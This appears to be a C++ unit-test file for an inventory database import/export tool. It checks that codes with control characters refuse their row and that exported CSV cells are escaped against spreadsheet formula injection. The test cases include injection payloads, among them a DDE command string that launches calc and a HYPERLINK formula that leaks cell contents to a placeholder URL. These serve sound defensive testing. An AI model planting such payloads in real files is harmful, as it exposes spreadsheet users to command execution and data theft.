// Hostile cells on a real database of either engine: a code with a control character refuses
// its row (never the file with a driver error), and export cells a spreadsheet would run as
// formulas are written formula-safe and read back as they were.
#include "src/locations/LocationFixture.h"
#include "src/stockcount/StockCountFixture.h"
#include "support/RunTool.h"
#include "support/TestDatabase.h"

#include "io/CellText.h"
#include "io/TableFile.h"
#include "transfer/Assignments.h"
#include "transfer/Ties.h"

#include <QFile>

#include <gtest/gtest.h>

namespace {

using transfer::RowAction;
using zytest::TestDatabase;

io::Table table(const QStringList &header, const QList<QStringList> &rows)
{
    io::Table t;
    t.header = header;
    t.rows = rows;
    for (int i = 0; i < rows.size(); ++i)
        t.lines << i + 2;
    return t;
}

zytest::ProgramRun zydb(const QStringList &args)
{
    return zytest::runProgram(QStringLiteral(ZY_BUILD_BIN_DIR "/zydb"), args);
}

QString writeFile(TestDatabase &db, const QString &name, const QByteArray &bytes)
{
    const QString path = db.directory() + "/" + name;
    QFile f(path);
    EXPECT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(bytes);
    return path;
}

const QString kNul(QChar(0));

TEST(ControlCharacters, ACodeWithOneRefusesItsRowOnAssignments)
{
    ZY_REQUIRE_ENGINE();
    TestDatabase db;
    hwtest::fillFixture(db);
    transfer::ImportUser user;
    user.databaseName = db.db().databaseName();
    const struct
    {
        QStringList row;
        const char *reason;
    } cases[] = {
        {{"0102", "P" + kNul + "5", "0101", ""}, "商品编码含有控制字符（U+0000）"},
        {{"01" + kNul, "P5", "0101", ""}, "货位编码含有控制字符（U+0000）"},
        {{"0102", "P\n5", "0101", ""}, "商品编码含有控制字符（U+000A）"},
        {{"0102", "P5", "01\x1f", ""}, "部门编码含有控制字符（U+001F）"},
        {{"0102", "P5\x7f", "0101", ""}, "商品编码含有控制字符（U+007F）"},
        {{"0102", "P\t5", "0101", ""}, "商品P\t5不存在"}, // TAB is no control character here
        {{"0102", "P5", "0101", ""}, ""},
    };
    QList<QStringList> rows;
    for (const auto &c : cases)
        rows << c.row;
    const transfer::ImportPlan plan = transfer::PlanAssignmentImport(
        user, table({"货位编码", "商品编码", "部门编码", "序号"}, rows));
    ASSERT_EQ(plan.rows.size(), rows.size());
    for (int i = 0; i < rows.size(); ++i) {
        SCOPED_TRACE(i);
        EXPECT_EQ(plan.rows[i].reason, QString::fromUtf8(cases[i].reason));
        EXPECT_EQ(plan.rows[i].action, *cases[i].reason ? RowAction::Refused : RowAction::Added);
    }
}

TEST(ControlCharacters, ACodeWithOneRefusesItsRowOnTies)
{
    ZY_REQUIRE_ENGINE();
    TestDatabase db;
    yptest::fillFixture(db);
    transfer::ImportUser user;
    user.databaseName = db.db().databaseName();
    const transfer::ImportPlan plan
        = transfer::PlanTieImport(user,
                                  table({"部门编码", "盘点编码", "销售编码"},
                                        {{"01" + kNul + "02", "P01", "S02"},
                                         {"0102", "P01", "S" + kNul},
                                         {"0102", "P01", "S02"}}));
    ASSERT_EQ(plan.rows.size(), 3);
    EXPECT_EQ(plan.rows[0].reason, "部门编码含有控制字符（U+0000）");
    EXPECT_EQ(plan.rows[1].reason, "销售编码含有控制字符（U+0000）");
    EXPECT_EQ(plan.rows[2].action, RowAction::Added) << plan.rows[2].reason.toStdString();
    // The refused codes are shown with the character marked, never passed on raw.
    EXPECT_EQ(plan.rows[0].codes, QStringList({"01\uFFFD02", "P01", "S02"}));
}

// Through zydb, as the NUL arrives from a real file: the row is refused, the rest written.
TEST(ControlCharacters, ANulInAFileRefusesTheRowAndTheOthersAreWritten)
{
    ZY_REQUIRE_ENGINE();
    TestDatabase db;
    yptest::fillFixture(db);
    const QString path = writeFile(db, "nul.csv",
                                   QByteArray("部门编码,盘点编码,销售编码\r\n0102,P0")
                                       + QByteArray(1, '\0') + "1,S02\r\n0102,P01,S02\r\n");
    const zytest::ProgramRun run = zydb({"import-ties", db.alias(), path, "--accept-valid"});
    EXPECT_EQ(run.code, 1) << run.err.toStdString();
    EXPECT_TRUE(run.out.contains("P0\uFFFD1")) << run.out.toStdString();
    EXPECT_TRUE(run.out.contains("盘点编码含有控制字符（U+0000）")) << run.out.toStdString();
    EXPECT_TRUE(run.out.contains("新增 1 行，更新 0 行，不变 0 行，拒绝 1 行"))
        << run.out.toStdString();
    EXPECT_EQ(db.rows("select DepCode, PdPluCode, XsPluCode from tKcYpDx"
                      " where DepCode = '0102' and PdPluCode = 'P01'"),
              QStringList({"0102|P01|S02"}));
}

// The master-data imports as well: a NUL in a code or in a name refuses that row.
TEST(ControlCharacters, ANulInAMasterDataFileRefusesTheRowAndTheOthersAreWritten)
{
    ZY_REQUIRE_ENGINE();
    TestDatabase db;
    const QString path
        = writeFile(db, "departments.csv",
                    QByteArray("部门编码,部门名称,末级,部门类型\r\n0") + '\0'
                        + "9,饮料,1,1\r\n08,日用" + '\0' + "品,1,1\r\n" + "07,休闲食品,1,1\r\n");
    const zytest::ProgramRun run = zydb({"import-departments", db.alias(), path, "--accept-valid"});
    EXPECT_EQ(run.code, 1) << run.err.toStdString();
    EXPECT_TRUE(run.out.contains("部门编码含有控制字符（U+0000）")) << run.out.toStdString();
    EXPECT_TRUE(run.out.contains("部门名称含有控制字符（U+0000）")) << run.out.toStdString();
    EXPECT_EQ(db.rows("select DepCode, DepName from tBmDept where DepCode in ('07', '08', '09')"),
              QStringList({"07|休闲食品"}));
}

TEST(FormulaSafeText, AFormulaGetsAnApostropheAndLosesItOnTheWayBack)
{
    const struct
    {
        const char *text, *safe;
    } cases[] = {
        {"=HYPERLINK(\"http://x\"&A2,\"ok\")", "'=HYPERLINK(\"http://x\"&A2,\"ok\")"},
        {"+cmd|' /c calc'!A0", "'+cmd|' /c calc'!A0"},
        {"@SUM(1+1)", "'@SUM(1+1)"},
        {"-2+3", "'-2+3"},
        {"-", "'-"},
        {"\t=1", "'\t=1"},
        {"\r=1", "'\r=1"},
        {"'=1", "''=1"}, // already quoted once: one more, so that reading gives it back
        {"''@x", "'''@x"},
        {"-5", "-5"}, // plain numbers keep their form
        {"+1.5", "+1.5"},
        {"-1,234.50", "-1,234.50"},
        {"-.5e3", "-.5e3"},
        {"0101", "0101"},
        {"a=b", "a=b"},
        {"'plain", "'plain"},
        {"", ""},
    };
    io::Table t;
    t.header = {"名称"};
    for (const auto &c : cases) {
        SCOPED_TRACE(c.text);
        EXPECT_EQ(io::FormulaSafeText(QString::fromUtf8(c.text)), QString::fromUtf8(c.safe));
        EXPECT_EQ(io::FromFormulaSafeText(QString::fromUtf8(c.safe)), QString::fromUtf8(c.text));
        if (*c.text)
            t.rows << QStringList {QString::fromUtf8(c.text)};
    }
    const QByteArray bytes = io::FormatCsv(t);
    EXPECT_TRUE(bytes.contains("\r\n\"'=HYPERLINK(\"\"http://x\"\"&A2,\"\"ok\"\")\"\r\n"));
    EXPECT_TRUE(bytes.contains("\r\n'@SUM(1+1)\r\n"));
    EXPECT_TRUE(bytes.contains("\r\n-5\r\n"));
    EXPECT_EQ(io::ParseCsv(bytes).rows, t.rows);
}

// zydb's export writes the names formula-safe and its import reads the same file unchanged.
TEST(FormulaSafeText, ZydbExportsFormulaSafeAndReadsItsFileBack)
{
    ZY_REQUIRE_ENGINE();
    TestDatabase db;
    hwtest::fillFixture(db);
    db.exec(
        "update tXtPlu set PluName = '=HYPERLINK(\"http://x\"&A2,\"ok\")' where PluCode = 'P2'");
    db.exec("update tXtPlu set PluName = '@SUM(1+1)' where PluCode = 'P3'");
    const QString csv = db.directory() + "/out.csv";
    const zytest::ProgramRun out
        = zydb({"export-assignments", db.alias(), csv, "--location", "0102"});
    ASSERT_EQ(out.code, 0) << out.err.toStdString();
    QFile f(csv);
    ASSERT_TRUE(f.open(QIODevice::ReadOnly));
    const QByteArray bytes = f.readAll();
    EXPECT_TRUE(bytes.contains(",\"'=HYPERLINK(\"\"http://x\"\"&A2,\"\"ok\"\")\","))
        << bytes.data();
    EXPECT_TRUE(bytes.contains(",'@SUM(1+1),"));
    const io::Table back = io::ReadTableFile(csv);
    const io::Table stored = transfer::ExportAssignments(db.db().databaseName(), "0102", {}, {});
    EXPECT_EQ(back.rows, stored.rows);
    EXPECT_EQ(back.rows[0][5], "=HYPERLINK(\"http://x\"&A2,\"ok\")");
    const zytest::ProgramRun again = zydb({"import-assignments", db.alias(), csv, "--dry-run"});
    EXPECT_EQ(again.code, 0) << again.out.toStdString();
    EXPECT_TRUE(again.out.contains("新增 0 行，更新 0 行，不变 2 行，拒绝 0 行"))
        << again.out.toStdString();
}

} // namespace
